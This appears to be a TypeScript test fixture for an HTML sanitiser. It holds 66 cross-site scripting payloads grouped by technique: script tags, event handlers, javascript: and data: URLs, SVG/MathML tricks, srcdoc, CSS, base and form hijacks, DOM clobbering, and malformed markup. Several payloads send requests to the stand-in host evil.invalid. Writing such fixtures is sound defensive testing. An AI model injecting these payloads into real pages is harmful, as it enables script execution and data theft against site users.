/**
 * Hostile article bodies, grouped by the way they try to act. Each payload,
 * if anything of it ran, would call xssHit(n) (n its place in the flat list,
 * from 1), open a dialog or ask evil.invalid for something. The unit tests
 * of the sanitiser and the end-to-end test in a real browser both go through
 * every one, so a new trick added here is checked in both.
 */
export const EVIL_ORIGIN = 'http://evil.invalid';
const EVIL = EVIL_ORIGIN;

/**
 * The xssHit numbers run on across the groups: the script elements take 1 to 4, so the event
 * handlers start at 5. The flat list follows the order of keys and entries here, so a payload put
 * in the middle shifts the number of each one after it. Payloads that run inside an iframe, object
 * or embed call parent.xssHit, because their nested document has its own window. Number 48 names
 * no full address for its image: the base element turns 48.png into a request to evil.invalid. `as
 * const satisfies` checks that the values are string lists yet keeps the exact keys.
 */
export const HOSTILE_ARTICLE_HTML_BY_KIND = {
  'script elements': [
    '<script>xssHit(1)</script>',
    `<SCRIPT SRC=${EVIL}/2.js></SCRIPT>`,
    '<scr<script>ipt>xssHit(3)</scr</script>ipt>',
    `<script>fetch('${EVIL}/4')</script>`,
  ],
  'event handlers': [
    '<img src=x onerror="xssHit(5)">',
    '<img src=x onerror=alert(6)>',
    '<IMG SRC=x ONERROR="&#x78;ssHit(7)">',
    `<img src=x onerror="new Image().src='${EVIL}/8'">`,
    '<body onload=xssHit(9)>',
    '<details open ontoggle=xssHit(10)><summary>详情10</summary></details>',
    '<input autofocus onfocus=xssHit(11)>',
    '<video><source onerror="xssHit(12)"></video>',
    '<audio src=x onerror=xssHit(13)></audio>',
    '<marquee onstart=xssHit(14)>跑马灯14</marquee>',
    '<div onmouseover="xssHit(15)" onclick="xssHit(15)">悬停15</div>',
    '<img src="x" srcset="y 1x" onerror="xssHit(16)">',
  ],
  'javascript: and data: URLs': [
    '<a href="javascript:xssHit(17)">链接17</a>',
    '<a href="JaVaScRiPt:xssHit(18)">链接18</a>',
    '<a href="&#106;&#97;vascript:xssHit(19)">链接19</a>',
    '<a href="java\tscript:xssHit(20)">链接20</a>',
    '<a href=" javascript:xssHit(21)">链接21</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQueHNzSGl0KDIyKTwvc2NyaXB0Pg==">链接22</a>',
    '<a href="vbscript:xssHit(23)">链接23</a>',
    '<iframe src="javascript:parent.xssHit(24)"></iframe>',
    '<iframe src="data:text/html,<script>parent.xssHit(25)</script>"></iframe>',
    '<object data="data:text/html,<script>parent.xssHit(26)</script>"></object>',
    '<embed src="data:text/html,<script>parent.xssHit(27)</script>">',
    '<object data="javascript:xssHit(28)"></object>',
    '<meta http-equiv="refresh" content="0;url=javascript:xssHit(29)">',
  ],
  'SVG and MathML': [
    '<svg onload=xssHit(30)></svg>',
    '<svg><script>xssHit(31)</script></svg>',
    '<svg><animate onbegin=xssHit(32) attributeName=x dur=1s></animate></svg>',
    '<svg><a xlink:href="javascript:xssHit(33)"><text x="20" y="20">图形链接33</text></a></svg>',
    '<svg><style><img src=x onerror=xssHit(34)></style></svg>',
    '<svg><foreignObject><iframe srcdoc="<script>parent.xssHit(35)</script>"></iframe></foreignObject></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=xssHit(36)></style></mglyph></table></mtext></math>',
    '<math href="javascript:xssHit(37)">公式37</math>',
    '<math><maction actiontype="statusline" xlink:href="javascript:xssHit(38)">公式38</maction></math>',
    '<noscript><p title="</noscript><img src=x onerror=xssHit(39)>"></p></noscript>',
  ],
  srcdoc: [
    '<iframe srcdoc="<script>parent.xssHit(40)</script>"></iframe>',
    '<iframe srcdoc="&lt;img src=x onerror=parent.xssHit(41)&gt;"></iframe>',
  ],
  'style expressions and style sheets': [
    '<div style="width:expression(xssHit(42))">样式42</div>',
    '<div style="background:url(javascript:xssHit(43))">样式43</div>',
    `<p style="background-image:url(${EVIL}/44.png)">样式44</p>`,
    `<style>@import '${EVIL}/45.css';</style>`,
    `<style>p{background:url(${EVIL}/46.png)}</style>`,
    `<link rel="stylesheet" href="${EVIL}/47.css">`,
  ],
  '<base> and forms': [
    `<base href="${EVIL}/"><img src="48.png" alt="图48">`,
    '<form action="javascript:xssHit(49)"><button>提交49</button></form>',
    `<form action="${EVIL}/50"><input name="q" value="50"><button type="submit">提交50</button></form>`,
    '<button formaction="javascript:xssHit(51)">按钮51</button>',
  ],
  'DOM clobbering and the page’s own hooks': [
    '<img name="getElementById"><img name="cookie">',
    '<a id="xssClobber"></a><a id="xssClobber" name="href" href="http://clobbered.invalid/">冲突54</a>',
    '<form id="root"><input name="attributes"></form>',
    '<img id="defaultView" name="body">',
    // The app and its tests find their parts by these attributes.
    '<div data-testid="news-detail-page" data-match-id="56">冒充56</div>',
  ],
  'nested and malformed markup': [
    '<!--<img src=x onerror=xssHit(57)>-->',
    '<img/src="x"/onerror=xssHit(58)>',
    '<<img src=x onerror=xssHit(59)>>',
    '<img """><script>xssHit(60)</script>">',
    '<template><img src=x onerror=xssHit(61)></template>',
    '<p><a href="javascript:xssHit(62)"><b><i>嵌套62</i></b></a></p>',
    '<table><tr><td><iframe src="javascript:parent.xssHit(63)"></iframe></td></tr></table>',
    '<div><p>未闭合64<span onclick=xssHit(64)>',
    '<a href="javascript&colon;xssHit(65)">链接65</a>',
    '<![CDATA[<img src=x onerror=xssHit(66)>]]>',
  ],
} as const satisfies Record<string, readonly string[]>;

/**
 * The union of the group names, taken from the object's keys, so a new group joins it without an
 * edit here and a misspelt kind fails to compile. A Record<string, ...> annotation on the object
 * would have widened this to plain string. The flat list below drops the kind and keeps only the
 * place: payload n sits at index n - 1, so xssHit(5), the first event handler, is at index 4.
 */
export type HostileHtmlKind = keyof typeof HOSTILE_ARTICLE_HTML_BY_KIND;

/** Every payload in one list, in the order their xssHit numbers count. */
export const HOSTILE_ARTICLE_HTML: readonly string[] = Object.values(
  HOSTILE_ARTICLE_HTML_BY_KIND,
).flat();
